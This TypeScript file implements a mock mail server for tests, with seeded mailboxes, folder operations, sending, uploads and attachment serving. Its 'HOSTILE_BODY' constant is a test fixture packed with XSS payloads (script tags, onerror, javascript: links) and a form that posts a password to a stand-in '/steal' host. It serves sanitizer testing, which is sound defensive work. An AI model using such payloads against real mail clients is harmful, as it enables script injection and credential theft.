// The mail handler `email.ashx` and the mail attachments under "/upFiles/email/{Id}/{name}" on the
// admin server: four folders per user over seeded mails, uploads kept per user, sending and drafts.
import type { AreaFiles, AreaOperations } from './areas'
import { chineseMonth, chineseMonthDay, json, makePng, text, type Reply } from './http-util'
import { SEED_BASE_TIME } from './seed'
import type { World } from './world'

/**
 * One mail as kept in memory and changed in place by the operations. The flag and folder fields
 * may hold a number or its text, and the seeds mix both (`0` and `'0'`), so compare them through
 * `str` and never with `===` against a number.
 */
export interface StoredMail {
  Id: number
  /**
   * The user whose folders show the mail. Sending files a single mail under the sender; no copy is
   * put in a recipient's inbox.
   */
  owner: string
  /**
   * The folder: 0 inbox, 1 sent, 2 drafts, 4 deleted.
   */
  EmailType: number | string
  SendMan: string
  SendAdress: string
  ReciveAdress: string
  CcMan: string
  Subject: string
  Content: string
  /**
   * Fixed-width "yyyy-MM-dd hh:mm:ss" text, so comparing strings gives time order and the first 10
   * characters are the date. Sorting and the date range both depend on this form.
   */
  LogDate: string
  /**
   * Attachment names joined with ",", possibly with a trailing one. Readers split it and drop
   * empty pieces, so `a.pdf,b.doc,` names two files.
   */
  FileName: string
  isannex: number | string
  IsRead: number | string
  Mark: number | string
  Sendtime: string
}

interface StoredFile {
  contentType: string
  data: Buffer
}

/**
 * The mutable mail state of one `World`. Deleting replaces the `mails` array, so read it from the
 * store again instead of holding on to it.
 */
interface MailStore {
  mails: StoredMail[]
  /**
   * Id of the next sent mail or draft. It starts at 1000, above the seeded Ids, which end at 109.
   */
  nextId: number
  /** attachments by mail id, then file name */
  files: Map<string, Map<string, StoredFile>>
  /** uploads by user, then the name the upload answered */
  uploads: Map<string, Map<string, StoredFile>>
}

/** The seeded mailbox password: a dummy, never a real secret. */
export const MAIL_PASSWORD = 'dummy-mail-password'

const pad2 = (n: number) => String(n).padStart(2, '0')
/** "yyyy-MM-dd hh:mm:ss" of a time in the server's zone (UTC+8). */
function at(ms: number): string {
  // Shifts the time by eight hours and then reads it with the UTC getters, so the zone of the
  // machine has no influence.
  const d = new Date(ms + 8 * 3600_000)
  return `${d.getUTCFullYear()}-${pad2(d.getUTCMonth() + 1)}-${pad2(d.getUTCDate())} ${pad2(d.getUTCHours())}:${pad2(d.getUTCMinutes())}:${pad2(d.getUTCSeconds())}`
}

const CONTENT_TYPES: Record<string, string> = {
  pdf: 'application/pdf',
  txt: 'text/plain; charset=utf-8',
  png: 'image/png',
  doc: 'application/msword',
  docx: 'application/vnd.openxmlformats-officedocument.wordprocessingml.document',
  xlsx: 'application/vnd.openxmlformats-officedocument.spreadsheetml.sheet',
  zip: 'application/zip',
  html: 'text/html; charset=utf-8',
}

function contentTypeOf(name: string): string {
  // Without a dot `lastIndexOf` gives -1 and the slice starts at 0, so the whole name counts as
  // the extension: `note` falls back to `application/octet-stream`, `pdf` is taken as a PDF.
  const ext = name.slice(name.lastIndexOf('.') + 1).toLowerCase()
  return CONTENT_TYPES[ext] ?? 'application/octet-stream'
}

/** Real content for a seeded attachment of each kind. */
function attachmentFile(name: string): StoredFile {
  const ext = name.slice(name.lastIndexOf('.') + 1).toLowerCase()
  let data: Buffer
  // The name is the seed of the picture, so one name gives the same image each time.
  if (ext === 'png') data = makePng(name)
  else if (ext === 'pdf') {
    data = Buffer.from(
      '%PDF-1.4\n1 0 obj<</Type/Catalog/Pages 2 0 R>>endobj\n2 0 obj<</Type/Pages/Kids[3 0 R]/Count 1>>endobj\n' +
        '3 0 obj<</Type/Page/Parent 2 0 R/MediaBox[0 0 200 100]>>endobj\ntrailer<</Root 1 0 R>>\n%%EOF\n',
      'latin1',
    )
  } else if (ext === 'txt') data = Buffer.from(`附件 ${name} 的内容\n`, 'utf8')
  else if (ext === 'zip' || ext === 'xlsx' || ext === 'docx') data = Buffer.from([0x50, 0x4b, 0x05, 0x06, ...new Array(18).fill(0)])
  else data = Buffer.from(`stored file ${name}\n`, 'utf8')
  return { contentType: contentTypeOf(name), data }
}

const ME = 'chenjing'
const MY_ADDRESS = 'chenjing@vexlo.cn'

/** The roster of the month of `today`, from its first working day. */
function rosterBody(today: number): string {
  const d = new Date(today + 8 * 3600_000)
  // First day of the server's month, held at UTC midnight so that the UTC getters below read the
  // intended weekday and date.
  const first = new Date(Date.UTC(d.getUTCFullYear(), d.getUTCMonth(), 1))
  // Steps over Saturday (6) and Sunday (0). For June 2024 the 1st is a Saturday, so the loop stops
  // on Monday the 3rd and `day` becomes `06-03`.
  while (first.getUTCDay() === 0 || first.getUTCDay() === 6) first.setUTCDate(first.getUTCDate() + 1)
  const day = `${String(first.getUTCMonth() + 1).padStart(2, '0')}-${String(first.getUTCDate()).padStart(2, '0')}`
  return (
    `<p>陈静您好：</p><p>${chineseMonth(today)}排班表见附件，请<b>核对</b>。</p>` +
    `<table border="1"><tr><th>日期</th><th>班次</th></tr><tr><td>${day}</td><td>早班</td></tr></table>` +
    '<p><a href="https://www.vexlo.cn/help">帮助中心</a></p>'
  )
}

/** A body that tries everything a mail must not do; every address points away from the stand-in. */
export const HOSTILE_BODY =
  '<p>账单提醒</p>' +
  '<script>window.__mailHacked = 1</script>' +
  '<img src="x" onerror="window.__mailHacked = 2" alt="坏图">' +
  '<img src="http://203.0.113.9/track.gif" alt="远程图片">' +
  '<a href="javascript:window.__mailHacked = 3">点我领奖</a>' +
  '<a href="data:text/html,&lt;script&gt;alert(1)&lt;/script&gt;">数据链接</a>' +
  '<div style="background:url(http://203.0.113.9/bg.png)">背景</div>' +
  '<form action="http://203.0.113.9/steal" method="post"><input name="pwd" value="1"><button>提交</button></form>' +
  '<svg><script>window.__mailHacked = 4</script></svg>' +
  '<iframe src="http://203.0.113.9/frame"></iframe>' +
  '<meta http-equiv="refresh" content="0;url=http://203.0.113.9/">'

/**
 * Fills in the fields a seed leaves out: an unread, unstarred mail owned by `ME`. The spread comes
 * after the defaults, so a seed's own value wins, including an explicit `isannex`.
 */
function mail(m: Partial<StoredMail> & Pick<StoredMail, 'Id' | 'EmailType' | 'Subject' | 'LogDate'>): StoredMail {
  // Settled first because `isannex` is derived from it, and set again after the spread so that an
  // undefined `FileName` cannot replace the empty string.
  const FileName = m.FileName ?? ''
  return {
    owner: ME,
    SendMan: '',
    SendAdress: '',
    ReciveAdress: MY_ADDRESS,
    CcMan: '',
    Content: '',
    isannex: FileName ? 1 : 0,
    IsRead: 0,
    Mark: 0,
    Sendtime: '',
    ...m,
    FileName,
  }
}

/**
 * Builds the mailbox relative to `base`, so the seeds keep their distances in time whatever the
 * base is. Ids must stay unique across owners and below 1000: `find` takes the first match, and
 * new mails count up from 1000.
 */
function seedMails(base: number): StoredMail[] {
  const hours = (h: number) => base + h * 3600_000
  // Month names are counted from four days after `base`, the same moment `rosterBody` gets below,
  // so the subject and body of the roster mail name the same month.
  const month = (back: number) => chineseMonth(base + 4 * 86_400_000, back)
  const mails: StoredMail[] = [
    // inbox, across the end of May
    mail({ Id: 15, EmailType: 0, SendMan: '李明', SendAdress: 'liming@vexlo.cn', Subject: `${month(0)}排班表`, LogDate: at(hours(0.5)), Content: rosterBody(base + 4 * 86_400_000), FileName: 'a b.pdf,报表.xlsx' }),
    mail({ Id: 16, EmailType: '0', SendMan: '安全中心', SendAdress: 'notice@bill.example', Subject: '账单提醒', LogDate: at(hours(-2)), Content: HOSTILE_BODY }),
    mail({ Id: 17, EmailType: 0, SendMan: '张伟', SendAdress: 'zhangwei@vexlo.cn', Subject: '客户回访记录', LogDate: at(hours(-10)), Content: '<p>回访记录已整理。</p>', IsRead: 1, Mark: 1 }),
    mail({ Id: 18, EmailType: 0, SendMan: '王芳', SendAdress: 'wangfang@vexlo.cn', Subject: `${month(1)}总结`, LogDate: at(hours(-26)), Content: `<p>${month(1)}工作总结。</p>`, FileName: 'summary.txt', IsRead: '1' }),
  ]
  // more inbox mails over May, for paging
  for (let i = 0; i < 10; i++) {
    // Goes back two days per step, from 48 hours (`i` = 0) to 480 hours (`i` = 9) before `base`.
    // Subject, body and `LogDate` use the same offset so that they agree on the day; odd `i` are
    // already read.
    mails.push(mail({ Id: 100 + i, EmailType: 0, SendMan: '刘洋', SendAdress: 'liuyang@vexlo.cn', Subject: `${chineseMonthDay(hours(-48 - i * 48))}工作日报`, LogDate: at(hours(-48 - i * 48)), Content: `<p>${chineseMonthDay(hours(-48 - i * 48))}的工作已完成，明日继续跟进客户回访。</p>`, IsRead: i % 2 }))
  }
  mails.push(
    // older than a month: outside the default range
    mail({ Id: 19, EmailType: 0, SendMan: '赵磊', SendAdress: 'zhaolei@vexlo.cn', Subject: `${chineseMonth(hours(-24 * 45))}旧邮件`, LogDate: at(hours(-24 * 45)), Content: '<p>旧邮件</p>' }),
    // sent
    mail({ Id: 30, EmailType: 1, SendMan: '陈静', SendAdress: MY_ADDRESS, ReciveAdress: 'liming@vexlo.cn,zhangwei@vexlo.cn', Subject: `关于${month(0)}排班`, LogDate: at(hours(-1)), Content: '<p>已收到，谢谢。</p>', FileName: 'plan.pdf', IsRead: 1 }),
    mail({ Id: 31, EmailType: 1, SendMan: '陈静', SendAdress: MY_ADDRESS, ReciveAdress: 'li@vexlo.cn', Subject: '会议纪要', LogDate: at(hours(-24 * 40)), Content: '<p>会议纪要</p>', IsRead: 1 }),
    // drafts
    mail({ Id: 40, EmailType: 2, SendMan: '陈静', SendAdress: MY_ADDRESS, ReciveAdress: 'liming@vexlo.cn', CcMan: 'zhangwei@vexlo.cn', Subject: '草稿：季度计划', LogDate: at(hours(-3)), Content: '季度计划初稿\n第二行', FileName: 'a.pdf,b.doc,', Sendtime: at(hours(24 * 7)) }),
    mail({ Id: 41, EmailType: 2, SendMan: '陈静', SendAdress: MY_ADDRESS, ReciveAdress: '', Subject: '空白草稿', LogDate: at(hours(-30)), Content: '' }),
    // deleted
    mail({ Id: 50, EmailType: 4, SendMan: '广告', SendAdress: 'ad@shop.example', Subject: '促销活动', LogDate: at(hours(-5)), Content: '<p>促销</p>' }),
    mail({ Id: 51, EmailType: 4, SendMan: '刘洋', SendAdress: 'liuyang@vexlo.cn', Subject: '已删除的周报', LogDate: at(hours(-24 * 3)), Content: '<p>旧周报</p>', IsRead: 1 }),
    // another user's mailbox
    mail({ Id: 60, owner: 'liming', EmailType: 0, SendMan: '陈静', SendAdress: MY_ADDRESS, ReciveAdress: 'liming@vexlo.cn', Subject: '李明的私信', LogDate: at(hours(-1)), Content: '<p>只给李明</p>' }),
    mail({ Id: 61, owner: 'liming', EmailType: 2, SendMan: '李明', SendAdress: 'liming@vexlo.cn', ReciveAdress: MY_ADDRESS, Subject: '李明的草稿', LogDate: at(hours(-2)), Content: '草稿' }),
  )
  return mails
}

/**
 * Shared by all worlds, which is why `loadcontact` hands out copies of the rows.
 */
const CONTACTS: Record<string, { Id: number; Name: string; Adress: string }[]> = {
  [ME]: [
    { Id: 1, Name: '李明', Adress: 'liming@vexlo.cn' },
    { Id: 2, Name: '张伟', Adress: 'zhangwei@vexlo.cn' },
    { Id: 3, Name: '王芳', Adress: 'wangfang@vexlo.cn' },
    { Id: 4, Name: '刘洋', Adress: 'liuyang@vexlo.cn' },
  ],
  liming: [{ Id: 9, Name: '陈静', Adress: MY_ADDRESS }],
}

function settingOf(logname: string): Record<string, unknown> {
  return {
    Sort: 1,
    EmailAdress: `${logname}@vexlo.cn`,
    Password: MAIL_PASSWORD,
    DisplayName: logname === ME ? '陈静' : logname,
    HeartTime: 5,
    PassPort: logname,
    ReciveServer: 'pop3.vexlo.cn',
    SendServer: 'smtp.vexlo.cn',
  }
}

/**
 * Ties each store to its `World` object: another world starts with fresh seeds, and the store can
 * be collected together with its world.
 */
const stores = new WeakMap<World, MailStore>()

/**
 * Returns the store of `w`, seeding it on first use. Operations and attachment serving both come
 * through here, which is how a file attached by sending becomes available for download.
 */
export function mailStore(w: World): MailStore {
  let s = stores.get(w)
  if (!s) {
    const mails = seedMails(w.data.baseTime)
    const files = new Map<string, Map<string, StoredFile>>()
    for (const m of mails) {
      // Gives each name in a seeded `FileName` real content, so whatever a seeded row lists can be
      // fetched. An empty `FileName` splits to nothing and the mail gets no entry in `files`.
      for (const name of m.FileName.split(',').filter(Boolean)) {
        if (!files.has(String(m.Id))) files.set(String(m.Id), new Map())
        files.get(String(m.Id))!.set(name, attachmentFile(name))
      }
    }
    s = { mails, nextId: 1000, files, uploads: new Map() }
    // Without this, each call would seed again and lose earlier changes.
    stores.set(w, s)
  }
  return s
}

/**
 * Turns a parameter or field into text. Just undefined and null become empty, so the number 0
 * gives `'0'` and inbox mails still match their folder.
 */
const str = (v: unknown): string => (v === undefined || v === null ? '' : String(v))
/**
 * `'17,16'` gives two ids; a missing or empty value gives an empty list, which `each` reports as a
 * failure.
 */
const ids = (v: unknown) => str(v).split(',').filter(Boolean)

/**
 * Picks the fields of a list row, leaving out `owner`. The key order is part of the answer, and a
 * test compares it.
 */
function listRow(m: StoredMail): Record<string, unknown> {
  const row: Record<string, unknown> = {
    Id: m.Id,
    EmailType: m.EmailType,
    SendMan: m.SendMan,
    SendAdress: m.SendAdress,
    ReciveAdress: m.ReciveAdress,
    Subject: m.Subject,
    LogDate: m.LogDate,
    isannex: m.isannex,
    IsRead: m.IsRead,
    Mark: m.Mark,
    Sendtime: m.Sendtime,
  }
  // Draft rows also carry copies, body and file names; for mails in other folders the body and
  // file names come from `getEmailByID`.
  if (str(m.EmailType) === '2') Object.assign(row, { CcMan: m.CcMan, Content: m.Content, FileName: m.FileName })
  return row
}

export const mailOperations: AreaOperations = (env) => {
  // Looked up on each call and not once, so the operations follow whatever world `env` holds at
  // that moment.
  const store = () => mailStore(env.world())
  const find = (id: string) => store().mails.find((m) => String(m.Id) === id)
  /** Applies `fn` to every named mail; "ok" when all exist, else `failure` and nothing changes. */
  const each = (list: string[], fn: (m: StoredMail) => void): boolean => {
    // Resolves the whole list before touching anything. With `15,999` the second lookup is
    // undefined, so mail 15 stays as it was and the caller answers "no".
    const found = list.map(find)
    if (list.length === 0 || found.some((m) => !m)) return false
    found.forEach((m) => fn(m!))
    return true
  }
  return {
    'email.ashx:getemaillist': ({ params }) => {
      const who = str(params.logname)
      const type = str(params.EmailType)
      const start = str(params.starttime)
      const end = str(params.endtime)
      // `filter` makes a new array, so sorting does not reorder the store. Both date bounds are
      // inclusive, compare the date part alone, and are skipped when empty; mails with equal
      // `LogDate` keep their stored order.
      const rows = store()
        .mails.filter((m) => m.owner === who && str(m.EmailType) === type)
        .filter((m) => (!start || m.LogDate.slice(0, 10) >= start) && (!end || m.LogDate.slice(0, 10) <= end))
        .sort((a, b) => (a.LogDate < b.LogDate ? 1 : a.LogDate > b.LogDate ? -1 : 0))
        .map(listRow)
      return json(rows)
    },
    'email.ashx:deletemail': ({ params }) => {
      const s = store()
      const gone = new Set<StoredMail>()
      // Deletes in two stages: a mail outside folder 4 is moved there, one already in it is
      // collected in `gone`. Collecting first keeps the array unchanged while `each` runs.
      const ok = each(ids(params.Id), (m) => (str(m.EmailType) === '4' ? gone.add(m) : (m.EmailType = 4)))
      // When `each` fails, `gone` is empty and this keeps the full list.
      s.mails = s.mails.filter((m) => !gone.has(m))
      return text(ok ? 'ok' : 'no')
    },
    'email.ashx:finaldelete': ({ params }) => {
      const s = store()
      const gone = new Set<StoredMail>()
      // Collects mails from whatever folder they are in, without the stop in folder 4 that
      // `deletemail` makes.
      const ok = each(ids(params.Id), (m) => gone.add(m))
      s.mails = s.mails.filter((m) => !gone.has(m))
      return text(ok ? 'ok' : 'no')
    },
    'email.ashx:markstar': ({ params }) => text(each(ids(params.emailid), (m) => (m.Mark = str(params.mark) === '1' ? 1 : 0)) ? 'ok' : 'no'),
    'email.ashx:cancelmarkstar': ({ params }) => text(each(ids(params.emailid), (m) => (m.Mark = str(params.mark) === '1' ? 1 : 0)) ? 'ok' : 'no'),
    'email.ashx:moveemail': ({ params }) => {
      const to = str(params.movetype)
      // Drafts (`2`) are no valid target. Checking here also guarantees that `Number(to)` below is
      // 0, 1 or 4.
      if (!['0', '1', '4'].includes(to)) return text('no')
      return text(each(ids(params.emailid), (m) => (m.EmailType = Number(to))) ? 'ok' : 'no')
    },
    'email.ashx:getEmailByID': ({ params }) => {
      const m = find(str(params.emailid))
      // An unknown id gets an empty array; a found mail comes as an array of one, so the reply has
      // one shape.
      if (!m) return json([])
      return json([{ Subject: m.Subject, SendAdress: m.SendAdress, ReciveAdress: m.ReciveAdress, LogDate: m.LogDate, Content: m.Content, FileName: m.FileName }])
    },
    'email.ashx:reademail': ({ params }) => {
      const m = find(str(params.emailid))
      if (m) m.IsRead = 1
      return text(m ? 'ok' : 'no')
    },
    'email.ashx:sendemailnew': ({ params }) => {
      const who = str(params.logname)
      const user = env.world().user(who)
      // Leaves before an Id is taken or anything is stored.
      if (!user) return text('no')
      const s = store()
      const draft = str(params.isample) === '1'
      const Id = s.nextId++
      // Kept as received, trailing comma included, so list rows return the same text the client
      // sent.
      const FileName = str(params.fileNames)
      // the uploads the mail names become its attachments
      const mine = s.uploads.get(who)
      for (const name of FileName.split(',').filter(Boolean)) {
        const f = mine?.get(name)
        // A name with no matching upload is passed over: the mail still lists it, but no file is
        // served for it.
        if (!f) continue
        if (!s.files.has(String(Id))) s.files.set(String(Id), new Map())
        // The upload stays in `uploads` too, so a later mail can attach it again by the same name.
        s.files.get(String(Id))!.set(name, f)
      }
      s.mails.push({
        Id,
        owner: who,
        EmailType: draft ? 2 : 1,
        SendMan: user.name,
        SendAdress: `${who}@vexlo.cn`,
        ReciveAdress: str(params.reciveadress),
        CcMan: str(params.ccman),
        Subject: str(params.subject),
        Content: str(params.content),
        LogDate: at(env.now()),
        FileName,
        isannex: FileName ? 1 : 0,
        IsRead: 1,
        Mark: 0,
        Sendtime: str(params.sendtime),
      })
      return text('ok')
    },
    'email.ashx:updatefiles': ({ query, files }) => {
      const who = str(query.logname)
      // Uploads in other fields are ignored, and of several files in `file` the first is taken.
      const f = files.find((x) => x.field === 'file')
      if (!env.world().user(who) || !f) return text('no')
      const s = store()
      if (!s.uploads.has(who)) s.uploads.set(who, new Map())
      // Stored under the original name, the one `sendemailnew` looks up, and not under the
      // time-prefixed `newfileName` of the reply. A second upload of the same name replaces the
      // first here, while mails already sent keep the earlier content.
      s.uploads.get(who)!.set(f.filename, { contentType: f.contentType || contentTypeOf(f.filename), data: f.data })
      return json([{ oldfileName: f.filename, newfileName: `${env.now()}_${f.filename}` }])
    },
    'email.ashx:loadcontact': ({ params }) => json((CONTACTS[str(params.logname)] ?? []).map((c) => ({ ...c }))),
    'email.ashx:getemailsetting': ({ params }) => {
      const who = str(params.logname)
      // A user the world does not know gets an empty array, not an error status.
      return json(env.world().user(who) ? [settingOf(who)] : [])
    },
  }
}

/** Attachments: "/upFiles/email/{Id}/{name}" on the admin server. */
export const mailFiles: AreaFiles = (env) => (server, path) => {
  // Undefined means that the path is not a mail attachment known here; the caller decides what to
  // answer, a 404 in the tests.
  if (server !== 'admin') return undefined
  // The Id is a single path segment and the name is everything after it. Both must equal the
  // stored keys exactly, so `path` has to arrive decoded.
  const m = /^\/upFiles\/email\/([^/]+)\/(.+)$/.exec(path)
  if (!m) return undefined
  const f = mailStore(env.world()).files.get(m[1])?.get(m[2])
  if (!f) return undefined
  const reply: Reply = { status: 200, body: f.data, contentType: f.contentType }
  return reply
}
